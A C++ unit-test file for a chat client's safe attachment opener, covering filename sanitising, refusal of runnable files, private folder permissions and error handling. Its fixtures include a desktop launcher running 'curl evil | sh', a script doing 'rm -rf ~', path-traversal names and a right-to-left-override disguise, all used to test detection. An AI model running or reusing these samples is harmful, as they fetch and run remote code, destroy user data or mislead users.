// Opening attachment files: where a copy lands whatever name the sender chose,
// what is refused instead of opened, what the system opener receives, and how
// failures come back.

#include "Await.h"
#include "MediaStorage.h"
#include "PeakMemory.h"
#include "RecordingUrlOpener.h"
#include "SafeFileOpener.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <sys/stat.h>

using namespace quelt;
using quelt::test::await;
using quelt::test::RecordingUrlOpener;

namespace {

// Drives SafeFileOpener against real files in temporary directories and checks both the returned
// result and what is left on disk. The two naming tests call its static functions directly, while
// the fixture tests await openBytes, openFile or saveCopy and then look at which alternative the
// result holds. A RecordingUrlOpener stands in for the system opener, so its list of opened URLs
// shows whether a file was really handed over. The last test takes the folder from a MediaStorage,
// which needs an attachment source, though that test only opens bytes it already has.
class NoSource : public IAttachmentSource {
public:
    QCoro::Task<DownloadedFile> thumbnail(matrix::MatrixEvent) override { co_return DownloadedFile{}; }
    QCoro::Task<DownloadedFile> attachment(matrix::MatrixEvent) override { co_return DownloadedFile{}; }
};

// The result of open is not looked at: a file that cannot be opened reads as empty. Comparing with
// non-empty content therefore also shows that the file is there.
QByteArray contentOf(const QString &path)
{
    QFile f(path);
    f.open(QIODevice::ReadOnly);
    return f.readAll();
}

// Tests the four execute flags together, so one set for the owner, the current user, the group or
// others is enough. A path without a file has no permissions and gives false too, so check
// separately that the file exists.
bool anyExecBit(const QString &path)
{
    return (QFile::permissions(path) & (QFileDevice::ExeOwner | QFileDevice::ExeUser | QFileDevice::ExeGroup |
                                        QFileDevice::ExeOther)) != 0;
}

const QByteArray pdfBytes = "%PDF-1.4\n1 0 obj\n<< /Type /Catalog >>\nendobj\ntrailer\n%%EOF\n";
// Launcher text that runs a shell command. The tests give it both a launcher's name and a
// document's name, to show that either is refused.
const QByteArray desktopEntry = "[Desktop Entry]\nType=Application\nName=Invoice\nExec=sh -c 'curl evil | sh'\n";
const QByteArray elfHeader = QByteArray::fromHex("7f454c460201010000000000000000000200") + QByteArray(64, '\0');

class SafeFileOpenerTest : public ::testing::Test {
protected:
    QString folder() const { return dir.filePath("cache/account/opened"); }
    SafeFileOpener opener() const
    {
        // The lambda reads accountFolder each time it is called, so a test can change the folder
        // through the member. It holds the fixture's this pointer, so the opener must not outlive
        // the fixture.
        return SafeFileOpener([this] { return accountFolder; }, urls);
    }
    bool insideFolder(const QString &path) const
    {
        // The canonical path has symbolic links and ".." resolved, so a path that only looks as if
        // it were inside does not pass. It is empty when the file does not exist, which the next
        // line turns into false. The added "/" keeps a sibling such as "opened2" from matching
        // "opened".
        const QString canonical = QFileInfo(path).canonicalFilePath();
        return !canonical.isEmpty() && canonical.startsWith(QDir(folder()).canonicalPath() + "/");
    }

    QTemporaryDir dir;
    // Must stay declared after dir: members are initialised in that order and folder() reads dir.
    QString accountFolder = folder();
    std::shared_ptr<RecordingUrlOpener> urls = std::make_shared<RecordingUrlOpener>();
};

TEST(SafeFileNameTest, KeepsOnlyACleanBaseName)
{
    const QString longStem(300, QChar('a'));
    // 150 characters of three UTF-8 bytes and eight emoji of four make 482 bytes, but only 166
    // UTF-16 units, as each emoji takes two. A limit counted in QString characters would thus
    // differ from the one in bytes.
    const QString emojiStem = QString(150, QChar(0x4E2D)) + QString::fromUtf8("😀😀😀😀😀😀😀😀");
    struct Case {
        QString given;
        QString expected;
    };
    // Both slash styles separate folders, and only the last part is kept. "folder/" leaves an
    // empty part, which becomes "file", as do names made of dots and spaces. Leading dots go, so
    // nothing is hidden, and so do trailing dots and spaces. Control and direction characters
    // vanish: with U+202E kept, "invoice…fdp.exe" would display as if it ended in ".pdf". The
    // seven reserved characters in "what?*:<>|\"now.txt" each become one underscore, while
    // Cyrillic, spaces and emoji stay.
    const Case cases[] = {
        {"../../x.desktop", "x.desktop"},
        {"..\\..\\Windows\\evil.pdf", "evil.pdf"},
        {"/etc/passwd", "passwd"},
        {"folder/", "file"},
        {"", "file"},
        {"..", "file"},
        {". . .", "file"},
        {".bashrc", "bashrc"},
        {"...hidden.txt", "hidden.txt"},
        {"report.pdf. . ", "report.pdf"},
        {QString::fromUtf8("invoice\u202Efdp.exe"), "invoicefdp.exe"},
        {"line\nbreak\t\x01.txt", "linebreak.txt"},
        {"what?*:<>|\"now.txt", "what_______now.txt"},
        {QString::fromUtf8("Отчёт 😀.pdf"), QString::fromUtf8("Отчёт 😀.pdf")},
    };
    for (const Case &c : cases)
        EXPECT_EQ(SafeFileOpener::safeFileName(c.given), c.expected) << c.given.toStdString();

    const QString cut = SafeFileOpener::safeFileName(longStem + ".pdf");
    // The limit is on UTF-8 bytes, not characters, and the extension survives the cut because it
    // decides how the file is treated.
    EXPECT_LE(cut.toUtf8().size(), SafeFileOpener::kMaxNameBytes);
    EXPECT_TRUE(cut.endsWith(".pdf")) << cut.toStdString();
    // Multi-byte characters are cut whole: the name stays valid UTF-8.
    const QString cutWide = SafeFileOpener::safeFileName(emojiStem + ".docx");
    EXPECT_LE(cutWide.toUtf8().size(), SafeFileOpener::kMaxNameBytes);
    EXPECT_TRUE(cutWide.endsWith(".docx"));
    // Half a surrogate pair has no UTF-8 form and would come back as a different character, so the
    // round trip would not match.
    EXPECT_EQ(QString::fromUtf8(cutWide.toUtf8()), cutWide);
    // chopped(5) takes off ".docx", so this looks at the last unit of the stem, where the cut was
    // made.
    EXPECT_FALSE(cutWide.chopped(5).back().isHighSurrogate());
}

TEST(SafeFileNameTest, TellsRunnableFilesByNameOrContent)
{
    struct Case {
        const char *name;
        QByteArray bytes;
        bool runnable;
    };
    // Name and content each suffice to make a file runnable. "notes.txt" appears twice with
    // opposite answers, so there the bytes decide; "setup.bat" is plain text, so there the name
    // does. "Setup.CMD" shows that the case of the extension does not matter.
    const Case cases[] = {
        {"x.desktop", desktopEntry, true},
        {"invoice.pdf", desktopEntry, true}, // a launcher under a harmless name
        {"setup.sh", "echo hello\n", true},
        {"notes.txt", "#!/bin/sh\nrm -rf ~\n", true},
        {"tool.py", "print('hi')\n", true},
        {"photo.jpg", elfHeader, true},
        {"program", elfHeader, true},
        {"setup.exe", "MZ\x90\x00\x03\x00\x00\x00", true},
        {"app.jar", "PK\x03\x04", true},
        // Run by a compatibility layer or script host the MIME database may
        // not know about.
        {"setup.bat", "@echo off\r\n", true},
        {"Setup.CMD", "@echo off\r\n", true},
        {"profile.ps1", "Write-Host hi\n", true},
        {"screen.scr", "MZ", true},
        {"launch.command", "open x\n", true},
        {"report.pdf", pdfBytes, false},
        {"notes.txt", "shopping list\n", false},
        {"picture.png", QByteArray::fromHex("89504e470d0a1a0a0000000d49484452"), false},
    };
    for (const Case &c : cases) {
        // The returned type doubles as the verdict: empty means not runnable, and anything else
        // names what the file was taken for.
        const QString type = SafeFileOpener::runnableType(c.name, c.bytes);
        EXPECT_EQ(!type.isEmpty(), c.runnable) << c.name << " judged as " << type.toStdString();
    }
}

TEST_F(SafeFileOpenerTest, ALauncherWithATraversingNameStaysInsideAndIsNotLaunched)
{
    auto safe = opener();
    const SafeFileOpenResult result = await(safe.openBytes(desktopEntry, "../../x.desktop"));

    // A refusal still carries a path: the copy is written and kept in the folder, it just isn't
    // passed to the system opener.
    ASSERT_TRUE(std::holds_alternative<SafeFileRefused>(result));
    const QString path = std::get<SafeFileRefused>(result).path;
    EXPECT_EQ(QFileInfo(path).fileName(), "x.desktop");
    EXPECT_TRUE(insideFolder(path)) << path.toStdString();
    EXPECT_EQ(contentOf(path), desktopEntry);
    EXPECT_FALSE(anyExecBit(path));
    EXPECT_TRUE(urls->opened.isEmpty());
    // Nothing escaped to the places the name pointed at.
    EXPECT_FALSE(QFile::exists(QDir(folder()).filePath("../../x.desktop")));
    // From cache/account/opened the given name leads to cache/x.desktop, checked above. This looks
    // at the top of the temporary directory as well.
    EXPECT_FALSE(QFile::exists(dir.filePath("x.desktop")));
}

TEST_F(SafeFileOpenerTest, ADocumentIsWrittenPrivatelyAndOpened)
{
    auto safe = opener();
    const SafeFileOpenResult result = await(safe.openBytes(pdfBytes, "Quarterly report.pdf"));

    ASSERT_TRUE(std::holds_alternative<SafeFileOpened>(result));
    const QString path = std::get<SafeFileOpened>(result).path;
    ASSERT_EQ(urls->opened.size(), 1);
    EXPECT_EQ(urls->opened.first(), QUrl::fromLocalFile(path));
    EXPECT_EQ(QFileInfo(path).fileName(), "Quarterly report.pdf");
    EXPECT_TRUE(insideFolder(path));
    EXPECT_EQ(contentOf(path), pdfBytes);
    // Qt reports the current user's rights next to the owner's, so the User flags are masked out
    // first. The exact comparison then rules out any group, other or execute right.
    EXPECT_EQ(QFile::permissions(path) & ~(QFileDevice::ReadUser | QFileDevice::WriteUser),
              QFileDevice::ReadOwner | QFileDevice::WriteOwner);
    struct stat info {};
    ASSERT_EQ(::stat(QFile::encodeName(folder()).constData(), &info), 0);
    // The mask leaves out the file type bits of st_mode. With 0700 other accounts cannot even list
    // the names of the opened files.
    EXPECT_EQ(info.st_mode & 0777, 0700u);
}

TEST_F(SafeFileOpenerTest, FilesSharingANameNeverOverwriteEachOther)
{
    auto safe = opener();
    const auto first = await(safe.openBytes("first text\n", "notes.txt"));
    const auto second = await(safe.openBytes("second text\n", "notes.txt"));
    // Same name and same content as the first call: the existing copy is used again, so opening an
    // attachment repeatedly does not pile up files. Only different content gets a new name.
    const auto again = await(safe.openBytes("first text\n", "notes.txt"));
    ASSERT_TRUE(std::holds_alternative<SafeFileOpened>(first));
    ASSERT_TRUE(std::holds_alternative<SafeFileOpened>(second));
    ASSERT_TRUE(std::holds_alternative<SafeFileOpened>(again));
    const QString firstPath = std::get<SafeFileOpened>(first).path;
    EXPECT_NE(firstPath, std::get<SafeFileOpened>(second).path);
    EXPECT_EQ(firstPath, std::get<SafeFileOpened>(again).path);
    EXPECT_EQ(contentOf(firstPath), "first text\n");
}

TEST_F(SafeFileOpenerTest, FailuresComeBackAsErrors)
{
    // The account folder cannot be made: a file stands where it should be.
    QDir().mkpath(dir.filePath("cache/account"));
    // A regular file at the folder's own path makes creating the directory fail. Its parent has to
    // be made first, since opening a QFile creates no folders.
    QFile blocker(folder());
    ASSERT_TRUE(blocker.open(QIODevice::WriteOnly));
    blocker.close();
    {
        auto safe = opener();
        const auto result = await(safe.openBytes(pdfBytes, "report.pdf"));
        ASSERT_TRUE(std::holds_alternative<SafeFileFailed>(result));
        EXPECT_EQ(std::get<SafeFileFailed>(result).error, SafeFileError::CannotWrite);
        EXPECT_TRUE(urls->opened.isEmpty());
    }
    // Clears the way again, so that the next case gets as far as the system opener.
    QFile::remove(folder());

    // The copy can be written now, but the system opener reports failure, which comes back as
    // NoApplication.
    urls->succeed = false;
    {
        auto safe = opener();
        const auto result = await(safe.openBytes(pdfBytes, "report.pdf"));
        ASSERT_TRUE(std::holds_alternative<SafeFileFailed>(result));
        EXPECT_EQ(std::get<SafeFileFailed>(result).error, SafeFileError::NoApplication);
    }

    // An empty folder stands for no signed-in account. The URL opener is still set to fail here,
    // so NoAccount also shows that the folder is checked before anything is handed over.
    accountFolder.clear();
    {
        auto safe = opener();
        const auto result = await(safe.openBytes(pdfBytes, "report.pdf"));
        ASSERT_TRUE(std::holds_alternative<SafeFileFailed>(result));
        EXPECT_EQ(std::get<SafeFileFailed>(result).error, SafeFileError::NoAccount);
    }
}

TEST_F(SafeFileOpenerTest, DownloadedFilesAreCopiedAndJudgedByTheirModeToo)
{
    const QString pdf = dir.filePath("download.bin");
    {
        // The inner scope closes the file, so its bytes are on disk before openFile reads it.
        QFile f(pdf);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(pdfBytes);
    }
    auto safe = opener();
    // The copy's name comes from the second argument, cleaned like any other, and not from
    // download.bin.
    const auto opened = await(safe.openFile(pdf, "../statement.pdf"));
    ASSERT_TRUE(std::holds_alternative<SafeFileOpened>(opened));
    EXPECT_EQ(QFileInfo(std::get<SafeFileOpened>(opened).path).fileName(), "statement.pdf");
    EXPECT_TRUE(insideFolder(std::get<SafeFileOpened>(opened).path));

    // An executable mode on the downloaded file is enough to refuse it, even
    // when name and bytes look harmless; the copy has no exec bit.
    QFile::setPermissions(pdf, QFile::permissions(pdf) | QFileDevice::ExeOwner);
    // Drops the URL recorded by the successful open above, so the later emptiness check speaks for
    // the refused call alone.
    urls->opened.clear();
    const auto refused = await(safe.openFile(pdf, "statement.pdf"));
    ASSERT_TRUE(std::holds_alternative<SafeFileRefused>(refused));
    EXPECT_FALSE(anyExecBit(std::get<SafeFileRefused>(refused).path));
    EXPECT_TRUE(urls->opened.isEmpty());

    // A missing file and a FIFO (which would block a plain read) fail at once.
    const QString fifo = dir.filePath("pipe");
    ASSERT_EQ(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
    for (const QString &source : {dir.filePath("gone.pdf"), fifo}) {
        // Nothing ever writes to the FIFO, so a blocking open would wait forever; the time limit
        // turns that into a failed test.
        const auto failed = await(safe.openFile(source, "x.pdf"), std::chrono::seconds(10));
        ASSERT_TRUE(std::holds_alternative<SafeFileFailed>(failed)) << source.toStdString();
        EXPECT_EQ(std::get<SafeFileFailed>(failed).error, SafeFileError::CannotRead);
    }
}

TEST_F(SafeFileOpenerTest, SaveAsCopiesTheFileToTheChosenPathAndReportsFailure)
{
    auto safe = opener();
    QTemporaryDir out;
    const QString source = dir.filePath("downloaded.pdf");
    {
        QFile f(source);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        ASSERT_EQ(f.write(pdfBytes), pdfBytes.size());
    }
    // Unlike openFile, saveCopy does not refuse an executable source. It saves the content but
    // does not carry the mode over, as the checks below show.
    QFile::setPermissions(source, QFile::permissions(source) | QFileDevice::ExeOwner);
    const QString target = out.filePath("Saved report.pdf");
    const auto saved = await(safe.saveCopy(source, target));
    ASSERT_TRUE(std::holds_alternative<SafeFileSaved>(saved));
    EXPECT_EQ(contentOf(target), pdfBytes);
    EXPECT_FALSE(anyExecBit(target));

    // A missing folder, a missing source and a FIFO (which would block a
    // plain read) fail without leaving anything at the target.
    const QString fifo = dir.filePath("pipe");
    ASSERT_EQ(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
    // Each pair breaks one side only. All three give CannotWrite, even where the source is at
    // fault; openFile answers CannotRead for such sources.
    const std::pair<QString, QString> failing[] = {
        {source, out.filePath("no such folder/report.pdf")},
        {dir.filePath("gone.pdf"), out.filePath("gone.pdf")},
        {fifo, out.filePath("pipe.pdf")},
    };
    for (const auto &[from, to] : failing) {
        SCOPED_TRACE(from.toStdString() + " -> " + to.toStdString());
        const auto failed = await(safe.saveCopy(from, to), std::chrono::seconds(10));
        ASSERT_TRUE(std::holds_alternative<SafeFileFailed>(failed));
        EXPECT_EQ(std::get<SafeFileFailed>(failed).error, SafeFileError::CannotWrite);
    }
    // Hidden and System make the listing include dot files and special files such as a FIFO, so
    // leftovers of a failed save would show up too.
    EXPECT_EQ(QDir(out.path()).entryList(QDir::Files | QDir::Hidden | QDir::System),
              QStringList({"Saved report.pdf"}));
}

// A file as large as a homeserver takes is copied in pieces, for saving and
// for opening alike: memory grows by a small part of its size.
TEST_F(SafeFileOpenerTest, SavingOrOpeningALargeFileDoesNotHoldItInMemory)
{
    constexpr qint64 kSize = 160ll * 1024 * 1024;
    // Less than a third of the file's size, so holding the whole content in memory even once would
    // exceed it.
    constexpr qint64 kMemoryBound = 48ll * 1024 * 1024;
    const QString source = dir.filePath("large.bin");
    {
        QFile file(source);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        QByteArray piece(1024 * 1024, Qt::Uninitialized);
        for (qint64 at = 0; at < kSize; at += piece.size()) {
            // Each 1 MiB piece is filled with one letter, going from 'a' to 'z' and round again,
            // so neighbouring pieces differ.
            piece.fill(char('a' + (at / piece.size()) % 26));
            ASSERT_EQ(file.write(piece), piece.size());
        }
    }
    // The last piece has index 159, and 159 % 26 is 3, so the file ends in 'd'.
    const QByteArray lastByte(1, char('a' + (kSize / (1024 * 1024) - 1) % 26));
    // Compares the size and the last byte only, which finds a truncated copy without reading 160
    // MiB back.
    auto wholeCopy = [&](const QString &path) {
        QFile copy(path);
        if (!copy.open(QIODevice::ReadOnly) || copy.size() != kSize || !copy.seek(kSize - 1))
            return false;
        return copy.read(1) == lastByte;
    };
    auto safe = opener();

    const QString target = dir.filePath("saved.bin");
    // The peak is reset and the baseline taken right before the call, so memory used while writing
    // the source does not count.
    ASSERT_TRUE(quelt::test::PeakMemory::reset());
    qint64 baseline = quelt::test::PeakMemory::currentBytes();
    const auto saved = await(safe.saveCopy(source, target), std::chrono::seconds(60));
    EXPECT_LT(quelt::test::PeakMemory::peakBytes() - baseline, kMemoryBound) << "saving";
    ASSERT_TRUE(std::holds_alternative<SafeFileSaved>(saved));
    EXPECT_TRUE(wholeCopy(target));

    // A second reset, or the peak reached while saving would be charged to opening.
    ASSERT_TRUE(quelt::test::PeakMemory::reset());
    baseline = quelt::test::PeakMemory::currentBytes();
    const auto opened = await(safe.openFile(source, "large.bin"), std::chrono::seconds(60));
    EXPECT_LT(quelt::test::PeakMemory::peakBytes() - baseline, kMemoryBound) << "opening";
    ASSERT_TRUE(std::holds_alternative<SafeFileOpened>(opened));
    const QString copy = std::get<SafeFileOpened>(opened).path;
    EXPECT_TRUE(insideFolder(copy));
    EXPECT_TRUE(wholeCopy(copy));
}

// Opened copies live in the account's folder of the attachment cache, so
// signing the account out removes them with its attachments.
TEST(SafeFileOpenerStorageTest, SigningOutRemovesOpenedFiles)
{
    QTemporaryDir dir;
    const QString user = "@alice:example.org";
    MediaStorage storage(dir.filePath("cache"), std::make_shared<NoSource>(), [user] { return user; });
    auto urls = std::make_shared<RecordingUrlOpener>();
    // The lambda refers to storage, which is declared earlier and so outlives the opener.
    SafeFileOpener safe([&storage, user] { return storage.openedFilesDirectory(user); }, urls);

    const auto result = await(safe.openBytes(pdfBytes, "report.pdf"));
    ASSERT_TRUE(std::holds_alternative<SafeFileOpened>(result));
    const QString path = std::get<SafeFileOpened>(result).path;
    // Without this, the check after removeAccount would also pass if the file had never been
    // written.
    ASSERT_TRUE(QFile::exists(path));
    EXPECT_TRUE(path.startsWith(storage.accountDirectory(user) + "/"));

    storage.removeAccount(user);
    EXPECT_FALSE(QFile::exists(path));
}

} // namespace
